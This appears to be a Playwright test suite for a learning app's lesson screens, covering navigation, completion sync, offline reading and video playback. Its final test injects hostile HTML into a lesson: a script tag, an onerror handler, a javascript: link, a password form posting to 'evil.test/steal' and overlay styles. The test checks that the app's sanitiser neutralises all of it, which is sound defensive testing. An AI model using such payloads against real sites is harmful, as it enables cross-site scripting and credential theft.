/*
 * Browser tests that take the demo student through the lesson screens: moving between lessons,
 * marking them completed, reading and watching online and offline, and showing harmful markup. A
 * test starts from a reset site and a fresh sign-in, then reaches a lesson by taps through the
 * course list or by a direct address. Moves wait until the arriving screen is the one in view,
 * because a screen that was left can stay in the page. Results are read from the screen, the
 * simulated shell and the site's list of completions.
 */
import type { Page } from '@playwright/test';
import { expectAccessible } from './axe';
import { expect, screen, signIn, test } from './fixtures';
import {
  closeOfflinePlayback,
  downloadFromCourse,
  expectLesson,
  offlinePlayback,
  openFromCourse,
  openLesson,
  shownLesson,
  siteCompletions,
  streamState,
  streamVideo,
} from './lesson-support';

// Course 101 of the demo site: 1011 video, 1012 text, 1013 video, 1014 text, 1015 unsupported
// video. The demo student has completed 1011 and 1012.
const COURSE = 101;
const TITLES: Record<number, string> = {
  1011: 'Installing Python and your first script',
  1012: 'Variables, types and expressions',
  1013: 'Control flow: if, for and while',
  1014: 'Functions and modules',
  1015: 'Bonus: live coding session',
};

/**
 * The shell's record of screen slides so far, oldest first: 'left' for a move forward, 'right' for
 * a move back.
 */
function slides(page: Page) {
  return page.evaluate(() => window.bkoShell!.slides.map((s) => s.direction));
}

/**
 * Waiting for the new title keeps the next call from pressing the button of the screen being left.
 * It does not fit a move that something interrupts, such as the rating prompt, or the step past
 * the last lesson, which ends on the course.
 */
async function forward(page: Page, to: number) {
  await shownLesson(page).getByRole('button', { name: 'Next lesson' }).click();
  await expectLesson(page, TITLES[to]!);
}

async function back(page: Page, to: number) {
  await shownLesson(page).getByRole('button', { name: 'Previous lesson' }).click();
  await expectLesson(page, TITLES[to]!);
}

test.beforeEach(async ({ site }) => {
  await site.reset();
});

test('walks a course forward and back, asking to rate the app once on the way', async ({
  page,
}) => {
  await signIn(page);
  await openFromCourse(page, 'Python Foundations', TITLES[1011]!);
  await expect(shownLesson(page).getByRole('button', { name: 'Previous lesson' })).toBeDisabled();
  await expectAccessible(page, 'first lesson (video)');

  await forward(page, 1012);
  await expect(shownLesson(page).locator('.lesson-box')).toContainText('How names refer to values');
  await expectAccessible(page, 'text lesson');
  await forward(page, 1013);

  // Leaving the third lesson for the fourth, online, asks once.
  await shownLesson(page).getByRole('button', { name: 'Next lesson' }).click();
  // The prompt comes before the move: the fourth lesson is expected after the answer, which is why
  // `forward` is not used here.
  const prompt = page.locator('app-review-app');
  await expect(prompt.getByText('Would you like to rate this app?')).toBeVisible();
  await expectAccessible(page, 'rate-app prompt');
  await prompt.getByRole('button', { name: 'Not now' }).click();
  await expectLesson(page, TITLES[1014]!);

  await forward(page, 1015);
  await expect(shownLesson(page)).toContainText(
    'This lesson is not supported in the mobile app. Please access it using the mobile website instead',
  );
  await expect(shownLesson(page).locator('video')).toHaveCount(0);
  await expectAccessible(page, 'unsupported lesson');

  for (const to of [1014, 1013, 1012, 1011]) await back(page, to);
  await expect(shownLesson(page).getByRole('button', { name: 'Previous lesson' })).toBeDisabled();
  // This passes from the third lesson to the fourth again; `forward` would fail if the prompt came
  // back and held up the move.
  for (const to of [1012, 1013, 1014]) await forward(page, to);
  await expect(prompt).toHaveCount(0);

  await forward(page, 1015);
  await shownLesson(page).getByRole('button', { name: 'Next lesson' }).click();
  await expect(page).toHaveURL(new RegExp(`/tabs/courses/${COURSE}$`));
  // Four moves from 1011 to 1015, four back, four forward again. Opening the first lesson from the
  // course and returning to the course at the end add no entry.
  expect(await slides(page)).toEqual([
    ...Array(4).fill('left'),
    ...Array(4).fill('right'),
    ...Array(4).fill('left'),
  ]);
});

test('marks and unmarks a lesson; the site follows, also when it was done offline', async ({
  page,
  request,
  context,
}) => {
  await signIn(page);
  await openLesson(page, 1014, COURSE);
  const lesson = shownLesson(page);
  await lesson.getByRole('button', { name: 'mark as completed' }).click();
  // `exact` is needed because role names match by part, and "mark as completed" contains
  // "completed".
  await expect(lesson.getByRole('button', { name: 'completed', exact: true })).toBeVisible();
  await expectAccessible(page, 'completed lesson');
  await expect.poll(() => siteCompletions(request, COURSE)).toContain(1014);

  await lesson.getByRole('button', { name: 'completed', exact: true }).click();
  await expect(lesson.getByRole('button', { name: 'mark as completed' })).toBeVisible();
  await expect.poll(() => siteCompletions(request, COURSE)).not.toContain(1014);

  await context.setOffline(true);
  await lesson.getByRole('button', { name: 'mark as completed' }).click();
  await expect(lesson.getByRole('button', { name: 'completed', exact: true })).toBeVisible();
  // `request` is separate from the browser context, so it still reaches the site while the page is
  // offline. This check shows that the completion was held back; it arrives later without another
  // tap.
  expect(await siteCompletions(request, COURSE)).not.toContain(1014);
  await context.setOffline(false);
  await expect.poll(() => siteCompletions(request, COURSE)).toContain(1014);
});

test('a text lesson read online opens offline; one never opened says it cannot load', async ({
  page,
  context,
}) => {
  await signIn(page);
  await openLesson(page, 1014, COURSE);
  await expectLesson(page, TITLES[1014]!);
  // Moving to another lesson first makes the offline visit to 1014 a real opening rather than a
  // screen that was still in view.
  await openLesson(page, 1012, COURSE);
  await expectLesson(page, TITLES[1012]!);

  await context.setOffline(true);
  await openLesson(page, 1014, COURSE);
  await expectLesson(page, TITLES[1014]!);
  await expect(shownLesson(page).locator('.lesson-box')).toContainText('Try it yourself');
  await expect(shownLesson(page).locator('ion-refresher')).toHaveCount(0);
  await expectAccessible(page, 'text lesson offline');

  // Lesson 1024 has not been opened in this test, so there is no earlier reading to fall back on.
  await openLesson(page, 1024, 102);
  await expect(shownLesson(page).getByRole('alert')).toContainText(
    'This lesson could not be loaded.',
  );
  await expectAccessible(page, 'lesson that cannot load');
});

test('streams a video lesson by itself, with subtitles; the chosen speed carries to the next video', async ({
  page,
}) => {
  await signIn(page);
  await openLesson(page, 1011, COURSE);
  // A position past 0.3 s shows that the video runs by itself, not merely that its player exists.
  await expect.poll(async () => (await streamState(page, 1011)).time).toBeGreaterThan(0.3);
  await expect
    .poll(async () => (await streamState(page, 1011)).subtitles)
    .toEqual(['English:showing']);
  await expect(shownLesson(page).getByRole('button', { name: 'Stream Video' })).toHaveCount(0);
  await expect(shownLesson(page).getByRole('button', { name: 'Play Offline Video' })).toHaveCount(
    0,
  );
  await expectAccessible(page, 'video lesson streaming');

  await shownLesson(page).getByLabel('Speed').selectOption({ label: 'x1.5' });
  await expect.poll(async () => (await streamState(page, 1011)).rate).toBe(1.5);

  await forward(page, 1012);
  // The player of a screen that was left is gone.
  await expect(streamVideo(page, 1011)).toHaveCount(0);
  // The earlier player is gone and a text lesson lay in between, so the speed has to outlive the
  // player it was chosen in.
  await forward(page, 1013);
  await expect.poll(async () => (await streamState(page, 1013)).rate).toBe(1.5);
  await expect(shownLesson(page).getByLabel('Speed')).toHaveValue('1.5');
});

test('a downloaded lesson waits for "Stream Video"; "Play Offline Video" resumes where it stopped', async ({
  page,
}) => {
  await signIn(page);
  await screen(page).locator('.courses app-course-row h3').getByText('Python Foundations').click();
  await downloadFromCourse(page, TITLES[1011]!);
  await screen(page).getByRole('button', { name: TITLES[1011], exact: true }).click();
  await expectLesson(page, TITLES[1011]!);
  const lesson = shownLesson(page);
  await expect(lesson.getByRole('button', { name: 'Stream Video' })).toBeVisible();
  await expectAccessible(page, 'downloaded video lesson');

  await lesson.getByRole('button', { name: 'Play Offline Video' }).click();
  // Null, before playback starts, counts as 0 and keeps the poll going. More than a second must
  // pass so that a restart from 0 can be told from a resume.
  await expect.poll(async () => (await offlinePlayback(page))?.position ?? 0).toBeGreaterThan(1);
  // Rounded down when compared later: a stop at 1.7 s accepts a resume from 1 s on.
  const stoppedAt = (await offlinePlayback(page))!.position;
  await closeOfflinePlayback(page);
  // Seconds of the watcher's checks went by: a downloaded lesson still does not stream by itself.
  await expect(streamVideo(page, 1011)).toHaveCount(0);

  await lesson.getByRole('button', { name: 'Play Offline Video' }).click();
  await expect.poll(() => offlinePlayback(page)).not.toBeNull();
  // Read at once: a player that started from 0 would still be below the point it stopped at.
  expect((await offlinePlayback(page))!.position).toBeGreaterThanOrEqual(Math.floor(stoppedAt));
  await closeOfflinePlayback(page);

  await lesson.getByRole('button', { name: 'Stream Video' }).click();
  await expect(lesson.getByRole('button', { name: 'Stream Video' })).toHaveCount(0);
  await expect.poll(async () => (await streamState(page, 1011)).time).toBeGreaterThan(0.3);
  await expect(lesson.getByRole('button', { name: 'Play Offline Video' })).toBeVisible();
});

test('a video played to its end completes the lesson', async ({ page, request }) => {
  await signIn(page);
  await openLesson(page, 1013, COURSE);
  const lesson = shownLesson(page);
  // Shows that the lesson starts out not completed; otherwise the checks at the end would prove
  // nothing.
  await expect(lesson.getByRole('button', { name: 'mark as completed' })).toBeVisible();
  // A faster speed shortens the wait: ten seconds of video take four at x2.5.
  await lesson.getByLabel('Speed').selectOption({ label: 'x2.5' });
  await expect
    .poll(async () => (await streamState(page, 1013)).ended, { timeout: 20_000 })
    .toBe(true);
  await expect(lesson.getByRole('button', { name: 'completed', exact: true })).toBeVisible();
  await expect.poll(() => siteCompletions(request, COURSE)).toContain(1013);
});

test('hostile HTML in a lesson runs nothing and leaves the app as it was', async ({ page }) => {
  // Several separate ways to do harm: a script, an event handler, a javascript: link, a password
  // form, a page-wide style and a box covering the screen. The first three would leave their mark
  // in `window.hacked`.
  const hostile =
    '<script>window.hacked = "script"</script>' +
    '<img src="/nothing.png" alt="" onerror="window.hacked = \'handler\'">' +
    '<a id="bad" href="javascript:window.hacked = \'link\'">Read more</a>' +
    '<form action="https://evil.test/steal"><input type="password" name="p"><button>Go</button></form>' +
    '<style>ion-toolbar { display: none !important }</style>' +
    '<div id="cover" style="position: fixed; inset: 0">Cover</div>';
  // Set up before sign-in, so that an early request for lesson 1014 is changed too. The other
  // fields of the real answer are kept; title and content both carry the markup.
  await page.route('**/lessonContent?lessonId=1014', async (route) => {
    const answer = await route.fetch();
    const body = (await answer.json()) as Record<string, unknown>;
    await route.fulfill({
      response: answer,
      json: {
        ...body,
        lessonTitle: `Functions${hostile}`,
        lessonContent: `<p>Notes</p>${hostile}`,
      },
    });
  });
  await signIn(page);
  const toolbarDisplay = () =>
    shownLesson(page)
      .locator('ion-toolbar')
      .evaluate((t) => getComputedStyle(t).display);
  await openLesson(page, 1014, COURSE);
  await expect(shownLesson(page).locator('.lesson-box')).toContainText('Notes');
  // The link would do its work on a tap, so `hacked` is read after it.
  await shownLesson(page).locator('.lesson-box').getByText('Read more').click();
  expect(await page.evaluate(() => (window as { hacked?: string }).hacked)).toBeUndefined();
  // The cover's text may stay, but not the inline style that stretched it over the app.
  await expect(shownLesson(page).locator('form, input, style, script, #cover[style]')).toHaveCount(
    0,
  );
  expect(await toolbarDisplay()).not.toBe('none');
  expect(await page.evaluate(() => window.bkoShell!.openedUrls)).toEqual([]);
  await expectAccessible(page, 'lesson with hostile HTML');
});
